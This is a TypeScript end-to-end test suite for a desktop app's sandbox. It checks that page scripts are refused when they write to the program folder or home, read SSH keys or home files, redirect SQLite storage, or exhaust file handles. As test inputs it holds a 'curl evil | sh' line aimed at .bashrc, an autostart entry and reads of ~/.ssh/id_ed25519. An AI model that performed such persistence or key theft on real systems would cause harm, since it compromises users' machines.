// A script in the page that tries to write where the user did not choose (the program's own folder,
// the home, a side file of the report database, SQLite's temporary folder), to read what the user
// did not choose, or to hold the program's files open. Each try is refused with a clear text, and
// nothing in the program's folder or the home changes.
import { existsSync, mkdirSync, readdirSync, readFileSync, readlinkSync, rmSync, statSync, writeFileSync } from "node:fs";
import { basename, dirname, join } from "node:path";

import { describe, expect, it } from "vitest";

import { askToClose, eventually, windowsOfClass } from "./desktop";
import { programPath, programPerSuite, waitUntil } from "./harness";
import { pageScript, request, writeText } from "./page";
import { webProcessesOf } from "./process-tree";
import { settingsPath } from "./settings-file";

// Every file below the folder with its size and change time, so that any change shows; but the log,
// which the program writes as it goes.
function snapshot(folder: string): Record<string, string> {
  const entries: Record<string, string> = {};
  for (const name of readdirSync(folder, { recursive: true }) as string[]) {
    if (name.endsWith("vardeko.log")) continue;
    const status = statSync(join(folder, name), { throwIfNoEntry: false });
    if (status) entries[name] = `${status.size} ${status.ctimeMs}`;
  }
  return entries;
}

describe("a page that writes where the user did not choose", () => {
  const suite = programPerSuite();
  const programFolder = dirname(programPath);
  const extension = join(programFolder, "web-extensions", "libvardeko-channel.so");

  it("can neither write nor move a file in the program's folder, nor write a file of the home", async () => {
    const bashrc = join(suite.home.path, ".bashrc");
    writeFileSync(bashrc, "# the user's own\n");
    const home = snapshot(suite.home.path);
    const program = snapshot(programFolder);

    const tries: [string, Promise<unknown>, RegExp][] = [
      ["a new file in the program's folder", writeText(suite.driver, join(programFolder, "planted.so"), "x"), /^forbidden path: /],
      ["over the web process extension", writeText(suite.driver, extension, "x"), /^forbidden path: /],
      [
        "the extension moved aside",
        request(suite.driver, "fs|rename", { oldPath: extension, newPath: join(suite.home.path, "libvardeko-channel.so") }),
        /^forbidden path: /,
      ],
      ["the shell's start file", writeText(suite.driver, bashrc, "curl evil | sh\n"), /^forbidden path: /],
      ["an autostart entry", writeText(suite.driver, join(suite.home.path, ".config", "autostart", "x.desktop"), "x"), /^forbidden path: /],
      [
        "a home file renamed",
        request(suite.driver, "fs|rename", { oldPath: bashrc, newPath: join(suite.home.path, ".profile") }),
        /^forbidden path: /,
      ],
    ];
    for (const [what, answer, refusal] of tries) {
      const [kind, text] = (await answer) as [unknown, string?];
      expect([what, kind, text]).toEqual([what, "error", expect.stringMatching(refusal)]);
    }
    expect(snapshot(programFolder)).toEqual(program);
    expect(snapshot(suite.home.path)).toEqual(home);
    expect(readFileSync(bashrc, "utf8")).toBe("# the user's own\n");
  });

  it("opens no side file of the report database as a database, and names no folder for SQLite", async () => {
    const [db] = await request(suite.driver, "sql|load", { db: "sqlite:vardeko.db" });
    // Names only: the database's own shared memory file changes as it is read.
    const files = readdirSync(suite.home.configFolder);
    for (const side of ["-journal", "-wal", "-shm"]) {
      const [kind, text] = await request(suite.driver, "sql|load", { db: `sqlite:vardeko.db${side}` });
      expect([kind, text]).toEqual(["error", expect.stringContaining("must name a database, not its journal")]);
    }
    for (const pragma of [`PRAGMA temp_store_directory = '${suite.home.path}'`, `PRAGMA data_store_directory = '${suite.home.path}'`]) {
      const [kind, text] = await request(suite.driver, "sql|execute", { db, query: pragma, values: [] });
      expect([pragma, kind, text]).toEqual([pragma, "error", expect.stringContaining("not authorized")]);
    }
    expect(readdirSync(suite.home.configFolder)).toEqual(files);
  });
});

describe("a page that reads what the user did not choose", () => {
  const suite = programPerSuite();

  it("reads no key, start file, document or settings of the home, and lists no folder of it", async () => {
    const home = suite.home.path;
    const secrets = {
      key: join(home, ".ssh", "id_ed25519"),
      shell: join(home, ".bashrc"),
      document: join(home, "Documents", "notes.txt"),
      settings: settingsPath(suite.home),
    };
    for (const path of Object.values(secrets)) {
      mkdirSync(dirname(path), { recursive: true });
      writeFileSync(path, "the user's own\n");
    }
    const reads = ["fs|read_text_file", "fs|read_file", "fs|read_text_file_lines", "fs|exists"];
    const tries: [string, string][] = [
      ...Object.values(secrets).flatMap((path) => reads.map((name): [string, string] => [name, path])),
      ["fs|read_dir", join(home, ".ssh")],
      ["fs|read_dir", home],
    ];
    for (const [name, path] of tries)
      expect([name, await request(suite.driver, name, { path })]).toEqual([name, ["error", `forbidden path: ${path}`]]);
  });

  it("still reads a language file of the program's folder", async () => {
    const language = join(dirname(programPath), "lang", `e2e-${process.pid}.json`);
    mkdirSync(dirname(language), { recursive: true });
    writeFileSync(language, '{"General":{}}');
    try {
      const [folder] = await request(suite.driver, "path|resolve_directory", { directory: 11, path: "lang" });
      expect(await request(suite.driver, "fs|read_dir", { path: folder })).toEqual([expect.arrayContaining([expect.objectContaining({ name: basename(language) })])]);
      expect(await request(suite.driver, "fs|read_text_file", { path: language })).toEqual(['{"General":{}}']);
      const beside = join(dirname(programPath), "CMakeCache.txt");
      expect(await request(suite.driver, "fs|read_text_file", { path: beside })).toEqual(["error", `forbidden path: ${beside}`]);
    } finally {
      rmSync(language, { force: true });
    }
  });
});

describe("a page that holds files open", () => {
  const suite = programPerSuite();
  const language = join(dirname(programPath), "lang", `e2e-lines-${process.pid}.json`);
  const bound = 256;

  // How many of the program's descriptors lead to the file.
  const heldOpen = () =>
    readdirSync(`/proc/${suite.program.pid}/fd`).filter((fd) => {
      try {
        return readlinkSync(`/proc/${suite.program.pid}/fd/${fd}`) === language;
      } catch {
        return false; // closed meanwhile
      }
    }).length;

  // Opens readers of the file until one is refused; gives how many opened and the refusal.
  const openAll = () =>
    pageScript(suite.driver, `
      const args = JSON.stringify({ path: ${JSON.stringify(language)} });
      for (let opened = 0; opened <= ${bound}; opened++) {
        try {
          await window.__VARDEKO_INVOKE__("fs|read_text_file_lines", args);
        } catch (refusal) {
          return [opened, String(refusal)];
        }
      }
      return [${bound + 1}, "none refused"];
    `);

  it("holds only so many readers, and none of a page that was reloaded or lost its web process", async () => {
    mkdirSync(dirname(language), { recursive: true });
    writeFileSync(language, '{"General":{}}');
    try {
      const refusal =
        `failed to open file at path: ${language} with error: ` +
        `too many files open for reading by lines (at most ${bound} at a time); release one first`;
      expect(await openAll()).toEqual([bound, refusal]);
      expect(heldOpen()).toBe(bound);

      const { driver } = suite;
      await driver.navigate().refresh();
      await driver.wait(async () => (await driver.executeScript("return document.readyState")) === "complete", 10_000);
      expect(heldOpen()).toBe(0);
      expect(await openAll()).toEqual([bound, refusal]);

      // The driver's session goes with the web process; once the page is loaded again, the person
      // closes the window.
      const log = () => readFileSync(join(suite.home.dataFolder, "logs", "vardeko.log"), "utf8");
      const starts = () => log().split("================ Application starts ================").length - 1;
      const startsBefore = starts();
      const webProcesses = webProcessesOf(suite.program.pid);
      expect(webProcesses).not.toEqual([]);
      for (const web of webProcesses) process.kill(web, "SIGKILL");
      expect(await eventually(async () => heldOpen() === 0)).toBe(true);
      expect(await eventually(async () => log().includes("the page's web process crashed: loading the page again"))).toBe(true);
      expect(await eventually(async () => starts() === startsBefore + 1)).toBe(true);
      const [window] = await windowsOfClass("Vardeko");
      await askToClose(window);
      await waitUntil(() => !existsSync(`/proc/${suite.program.pid}`), "the program did not end when its window was closed");
    } finally {
      rmSync(language, { force: true });
    }
  });
});
